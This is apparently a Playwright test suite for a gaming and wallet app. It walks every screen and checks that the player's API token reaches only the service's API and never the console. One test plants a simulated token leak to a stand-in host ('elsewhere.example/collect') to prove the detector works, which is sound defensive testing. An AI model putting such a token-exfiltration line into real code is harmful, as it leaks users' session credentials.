import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import type { ConsoleMessage, Request } from 'playwright-core';
import {
  closedGame,
  eventually,
  expectOnTop,
  flow,
  gameRow,
  progressDialog,
  type AppSession,
  type NewPlayer,
} from './harness';

/**
 * The token canary: a player resets the password and signs in through the app, then walks
 * every screen while every console line, page error and request of the page and its frames is
 * kept. The player's tokens may appear only in requests to the service's API; the release build
 * prints nothing to the console.
 */

type Traffic = { console: string[]; browserNotes: string[]; errors: string[]; requests: Request[] };

/** Chromium's own notes about the page (e.g. "[DOM] Password field is not contained in a form"). */
function isBrowserNote(message: ConsoleMessage): boolean {
  // Playwright's type list leaves out Chromium's "verbose" level, which these notes use.
  const level: string = message.type();
  // Both conditions must hold; a verbose line without the prefix is counted as the app's own
  // output.
  return level === 'verbose' && message.text().startsWith('[DOM]');
}

/**
 * `go` starts on the screen where the step before it ended and must leave the app where the next
 * one expects it, so steps cannot be reordered freely.
 */
type Step = { screen: string; go(app: AppSession, player: NewPlayer): Promise<void> };

const game = 'Morning Star';
const password = 'canary-pass-1';
/** The canary player's balance until the wallet steps add money. */
const balanceOnEntry = 500;

/**
 * Matches by role because the same words can also label a tab: "My Win" is both a tab and a title.
 */
async function heading(app: AppSession, name: string): Promise<void> {
  await app.page.getByRole('heading', { name, exact: true }).waitFor();
}

/** The header's back arrow, named after the screen it returns to ("Wallet, back"). */
async function back(app: AppSession): Promise<void> {
  // Screens beneath stay in the page with arrows of their own; the newest comes last.
  await app.page
    .getByLabel(/, back$/)
    .last()
    .tap();
}

async function tab(app: AppSession, name: string): Promise<void> {
  await app.page.getByRole('tab', { name, exact: true }).tap();
}

/**
 * Opens one of the entry screens from the play options, waits for its balance, and goes back.
 * Back first closes a dialog that is up, so it is pressed once none is; the play options count
 * as reached once the entry screen is gone and their buttons are in the accessibility tree
 * again (the screen beneath a stacked one stays drawn, hidden from it).
 */
function entryStep(way: 'Double' | 'Harup' | 'Crossing'): Step {
  return {
    screen: way,
    go: async (app) => {
      await app.press(`${game} ${way}`);
      const balance = app.page.getByText(/^Available Wallet Balance : /);
      await app.see(new RegExp(`^Available Wallet Balance : ${balanceOnEntry}$`));
      await progressDialog(app.page).waitFor({ state: 'hidden' });
      await app.page.keyboard.press('Escape');
      await balance.waitFor({ state: 'hidden' });
      await app.button(`${game} ${way}`).waitFor();
      await app.see('Game Rate');
    },
  };
}

/** Every screen the player can reach today, in walking order; a new screen is one more step. */
const steps: Step[] = [
  {
    screen: 'Splash, Login and Signup',
    go: async (app) => {
      await app.open();
      await app.see('LOGIN ACCOUNT');
      await app.page.getByText('Signup New Account', { exact: true }).tap();
      await app.see('CREATE ACCOUNT');
      await app.page.keyboard.press('Escape');
      await app.page.getByText('CREATE ACCOUNT').waitFor({ state: 'hidden' });
      await app.see('LOGIN ACCOUNT');
    },
  },
  {
    screen: 'Otp and Password (a reset)',
    go: async (app, { mobile }) => {
      await app.page.getByText('Forgot Password?', { exact: true }).tap();
      // Before the dialog is there, the last "Mobile Number" field would be the one on the sign-in
      // form.
      await app.page.getByRole('dialog').waitFor({ state: 'visible' });
      await app.field('Mobile Number').last().fill(mobile);
      await app.press('OK');
      await expectOnTop(await app.see('OTP Send on your number'));
      await app.field('Enter OTP').fill(app.lastCode(mobile) ?? '');
      await app.press('Verify code');
      await app.see('Generate New Password');
      await app.field('Enter New Password').fill(password);
      await app.press('Save password');
      await expectOnTop(await app.see('Congratulation'));
      await app.press('Ok');
      await app.see('LOGIN ACCOUNT');
    },
  },
  {
    screen: 'Login (sign-in) and Home',
    go: async (app, { mobile }) => {
      await app.field('Mobile Number').last().fill(mobile);
      await app.field('Password').last().fill(password);
      await app.press('Sign in');
      await app.see('Available Balance');
      await app.see('Game Name');
    },
  },
  {
    screen: 'GameList and PlayOption',
    // Ends on the play options, which the three entry steps after it rely on.
    go: async (app) => {
      await tab(app, 'Play Game');
      await app.see(closedGame);
      await gameRow(app, game).getByRole('button', { name: 'Play Game', exact: true }).tap();
      await app.see('Game Rate');
    },
  },
  entryStep('Double'),
  entryStep('Harup'),
  entryStep('Crossing'),
  {
    screen: 'Splash again (stores the UPI id) and the Wallet tab',
    go: async (app) => {
      // The reload starts the app afresh, with the player still signed in. Waiting for the `upi`
      // key makes sure the id is stored before the payment step needs it.
      await app.page.reload();
      await app.page.waitForFunction(() => window.localStorage.getItem('upi') !== null);
      await app.see('Available Balance');
      await tab(app, 'Wallet');
      await app.see('Add Money with PayTM');
    },
  },
  {
    screen: 'AddMoney (a UPI payment)',
    go: async (app) => {
      await app.press('Add Money with UPI (24x7)');
      await app.field('Amount').fill('250');
      await app.press('Add Money');
      await expectOnTop(await app.see('Pay Tavrik Company (tavrik@upi)'));
      await app.press('SUCCESS');
      await expectOnTop(await app.see('Your Add Money Request has been sent'));
      await app.press('Ok');
      await back(app);
      await app.see('Add Money with PayTM');
    },
  },
  {
    screen: 'AddMoneyPaytm',
    go: async (app) => {
      await app.press('Add Money with PayTM');
      await app.field('Amount').fill('300');
      await app.field('PayTm Number').fill('9123456780');
      await app.press('Add Money');
      await expectOnTop(await app.see('Your Add Money Request has been sent'));
      await app.press('Ok');
      await back(app);
      await app.see('Add Money with PayTM');
    },
  },
  {
    screen: 'Withdraw (Paytm and bank)',
    // Opens both withdrawal forms and goes back without sending a request for money.
    go: async (app) => {
      await app.press('Withdraw Money With Paytm');
      await app.see('Paytm Withdraw');
      await back(app);
      await app.press('Withdraw Money With Bank Transfer');
      await app.see('Bank Transfer Withdraw');
      await back(app);
      await app.see('Add Money with PayTM');
    },
  },
  {
    screen: 'More and a password change',
    go: async (app) => {
      await tab(app, 'More');
      await app.press('Change Password');
      await app.field('Old Password').fill(password);
      // The new password is derived from the old one, so the two are sure to differ.
      await app.field('New Password').fill(`${password}-more`);
      await app.press('Change Now');
      await expectOnTop(await app.see('Your password has been changed'));
      await app.press('Ok');
    },
  },
  {
    screen: 'Statement tabs',
    go: async (app) => {
      await app.press('Statement');
      await heading(app, 'Passbook');
      // Pairs each tab label with the title it must bring up. "All" comes last because its title
      // is the one already showing at the start, so by then it proves a real change.
      for (const [label, title] of [
        ['Play Game', 'My Play Game History'],
        ['Add Money', 'Add Money List'],
        ['Withdraw', 'Withdraw List'],
        ['My Win', 'My Win'],
        ['All', 'Passbook'],
      ]) {
        await tab(app, label);
        await heading(app, title);
      }
      await back(app);
      await heading(app, 'More');
    },
  },
  {
    screen: 'Terms page',
    go: async (app) => {
      await app.press('Terms & Condition');
      await heading(app, 'Terms & Conditions');
      await app.page.locator('iframe').waitFor();
      await back(app);
      await heading(app, 'More');
    },
  },
  {
    screen: 'Logout',
    go: async (app) => {
      await app.press('Logout');
      // Confirms the question that "Logout" raises.
      await app.press('OK');
      await app.see('LOGIN ACCOUNT');
    },
  },
];

/**
 * Has to be called before the app opens, since events that fired earlier are not replayed. The
 * returned object goes on filling as the listeners run. Requests are taken from the context, which
 * also covers other pages opened in it.
 */
function watch(app: AppSession): Traffic {
  const traffic: Traffic = { console: [], browserNotes: [], errors: [], requests: [] };
  app.page.on('console', (message) =>
    (isBrowserNote(message) ? traffic.browserNotes : traffic.console).push(
      `${message.type()}: ${message.text()}`,
    ),
  );
  app.page.on('pageerror', (error) => traffic.errors.push(`${error.message}\n${error.stack}`));
  app.page.context().on('request', (request) => traffic.requests.push(request));
  return traffic;
}

/**
 * Splitting gives one piece more than there are matches: "a-T-b-T" split at "T" has three pieces,
 * so the count is 2.
 */
function count(text: string, token: string): number {
  return text.split(token).length - 1;
}

/**
 * Where a token shows outside the requests to the service's API: in any other request of the
 * page or its frames (address, headers, body), a console line or a page error.
 */
async function tokenHits(app: AppSession, traffic: Traffic, tokens: string[]): Promise<string[]> {
  const hits: string[] = [];
  const api = `${app.url}/api/v1/`;
  // The prefix includes the API path, so a request to another path on the same host is searched
  // too.
  for (const request of traffic.requests.filter((sent) => !sent.url().startsWith(api))) {
    // Headers are included because an address with a token in it could travel on as a referer.
    const seen = [
      request.url(),
      JSON.stringify(await request.allHeaders()),
      request.postData() ?? '',
    ].join('\n');
    for (const token of tokens) {
      // Reports the method and path without the query, so the token is not repeated in the failure
      // text. A request that carries two tokens is listed twice.
      if (count(seen, token) > 0)
        hits.push(`${request.method()} ${new URL(request.url()).pathname}`);
    }
  }
  // Browser notes do not count as console output, yet a token in one of them is still a hit.
  for (const line of [...traffic.console, ...traffic.browserNotes, ...traffic.errors]) {
    for (const token of tokens) if (count(line, token) > 0) hits.push('console or page error');
  }
  return hits;
}

function writeResults(results: object): void {
  // Names the folder for the results; when it is unset or empty nothing is written.
  const folder = process.env.RELIABILITY_RESULTS;
  if (!folder) return;
  fs.mkdirSync(folder, { recursive: true });
  fs.writeFileSync(path.join(folder, 'canary.json'), JSON.stringify(results, null, 2));
}

flow(
  'the player’s tokens go nowhere but the service, and the release build prints nothing',
  async (app) => {
    const player = await app.newPlayer({ name: 'Canary Player', balance: balanceOnEntry });
    const traffic = watch(app);
    const tokens = new Set<string>([player.record.api_token]);
    const noteTokens = async () => {
      for (const key of ['user', 'user_bkp']) {
        const record = JSON.parse((await app.stored(key)) ?? 'null') as {
          api_token?: string;
        } | null;
        if (record?.api_token) tokens.add(record.api_token);
      }
    };
    const walked: string[] = [];
    for (const step of steps) {
      await step.go(app, player);
      await noteTokens();
      walked.push(step.screen);
    }
    const hits = await tokenHits(app, traffic, [...tokens]);
    writeResults({
      steps: walked,
      tokens: tokens.size,
      requests: traffic.requests.length,
      hits: hits.length,
      consoleLines: traffic.console.length,
      pageErrors: traffic.errors.length,
    });
    assert.ok(tokens.size >= 3, 'the sign-up, reset and sign-in tokens were all watched');
    assert.ok(
      traffic.requests.some((request) => request.url().includes('/api/v1/page')),
      'the terms page was asked for',
    );
    assert.ok(
      traffic.requests.some((request) => request.url().includes('api_token=')),
      'the walk called the service',
    );
    assert.deepEqual(hits, []);
    assert.deepEqual(traffic.console, [], 'the release build prints nothing');
    assert.deepEqual(traffic.errors, []);
  },
  { timeoutMs: 180_000 },
);

flow('the canary notices a token in a page error, a foreign request and a body', async (app) => {
  const player = await app.newPlayer({ name: 'Leaky Player' });
  const traffic = watch(app);
  await app.open();
  await app.see('LOGIN ACCOUNT');
  const token = player.record.api_token;
  await app.page.evaluate(async (leaked) => {
    // The release build silences the console, so the page error carries it here.
    setTimeout(() => {
      throw new Error(`token ${leaked}`);
    });
    // The page's policy stops a call to another address; a window it opens is no call.
    window.open(`http://elsewhere.example/collect?t=${leaked}`);
    await fetch('/collect', { method: 'POST', body: JSON.stringify({ leaked }) });
  }, token);
  const expected = ['GET /collect', 'POST /collect', 'console or page error'];
  let hits: string[] = [];
  await eventually(async () => {
    hits = (await tokenHits(app, traffic, [token])).sort();
    return hits.length >= expected.length;
  }, 'the three leaks seen');
  assert.deepEqual(hits, expected);
});
